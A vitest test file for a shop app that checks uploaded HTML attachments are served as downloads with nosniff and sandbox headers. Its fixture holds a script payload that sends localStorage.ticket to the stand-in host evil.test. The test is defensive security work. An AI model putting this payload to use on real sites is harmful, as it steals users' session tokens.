import { describe, expect, it } from 'vitest';
import { createServer } from './app';

describe('uploaded attachments', () => {
  it('are served as downloads that never run as a page of the shop', async () => {
    const server = createServer();
    const page = new TextEncoder().encode(
      '<script>fetch("https://evil.test/?" + localStorage.ticket)</script>',
    );
    server.state.annexes.set('a1.html', {
      name: 'a1.html',
      originalName: '附件.html',
      annexType: 'A301',
      contentType: 'text/html',
      bytes: page,
    });
    const served = await server.app.fetch(new Request('http://stand-in.test/files/annex/a1.html'));
    expect(served.status).toBe(200);
    expect(served.headers.get('content-disposition')).toBe('attachment; filename="a1.html"');
    expect(served.headers.get('x-content-type-options')).toBe('nosniff');
    expect(served.headers.get('content-security-policy')).toBe('sandbox');
  });
});
